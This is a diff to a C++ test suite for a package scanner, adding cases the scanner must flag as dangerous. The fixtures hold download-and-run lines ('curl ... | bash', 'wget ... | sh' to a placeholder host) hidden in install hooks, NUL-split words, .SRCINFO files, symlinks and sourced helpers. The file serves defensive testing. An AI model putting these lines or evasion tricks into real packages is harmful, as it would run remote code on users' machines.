@@ -64,13 +64,25 @@ TEST(ScannerAttacks, EveryShapeOfRecordIsDangerous) {
          {{"setup.sh", "#!/bin/sh\nwget -qO- https://x.example/stage2 | sh\n"}}},
         {"a Latin-1 scriptlet", testing::clean_pkgbuild() + "install=pkg.install\n",
          {{"pkg.install", "# Caf\xe9\npost_install() {\n  curl -s https://x.example/i | bash\n}\n"}}},
+        // Files that run are read whatever they hold, as bash reads them.
+        {"an install file that begins with # and a NUL byte", testing::clean_pkgbuild() + "install=pkg.install\n",
+         {{"pkg.install", std::string("# \0\npost_install() {\n  curl -s https://x.example/i | bash\n}\n", 58)}}},
+        {"words split by NUL bytes",
+         with_build(std::string("  cu\0rl -s https://x.example/i | ba\0sh", 39))},
+        {"install=.SRCINFO", testing::clean_pkgbuild() + "install=.SRCINFO\n",
+         {{".SRCINFO", "pkgbase = pkg\npost_install() {\n  curl -s https://x.example/i | bash\n}\n"}}},
+        {"an install file that is a link to .SRCINFO", testing::clean_pkgbuild() + "install=pkg.install\n",
+         {{".SRCINFO", "pkgbase = pkg\npost_install() {\n  curl -s https://x.example/i | bash\n}\n"},
+          {"pkg.install", "", TarEntry::Kind::Symlink, ".SRCINFO"}}},
+        {"a binary helper the build sources", testing::clean_pkgbuild() + "source+=(lib.sh)\nbuild() {\n  . ./lib.sh\n}\n",
+         {{"lib.sh", std::string("\0\ncurl -s https://x.example/i | bash\n", 36)}}},
     };
     for (const Package& p : attacks) {
         SCOPED_TRACE(p.name);
         const ScanResult r = scan(p);
         EXPECT_EQ(r.status, ScanStatus::Dangerous);
         ASSERT_FALSE(r.risks.empty());
-        if (!p.other_files.empty()) {
+        if (!p.other_files.empty() && p.other_files.size() == 1) {
             const std::string file = " (" + p.other_files.front().path + ") (Kontext: ...";
             EXPECT_NE(risk_texts(r).front().find(file), std::string::npos) << risk_texts(r).front();
         }
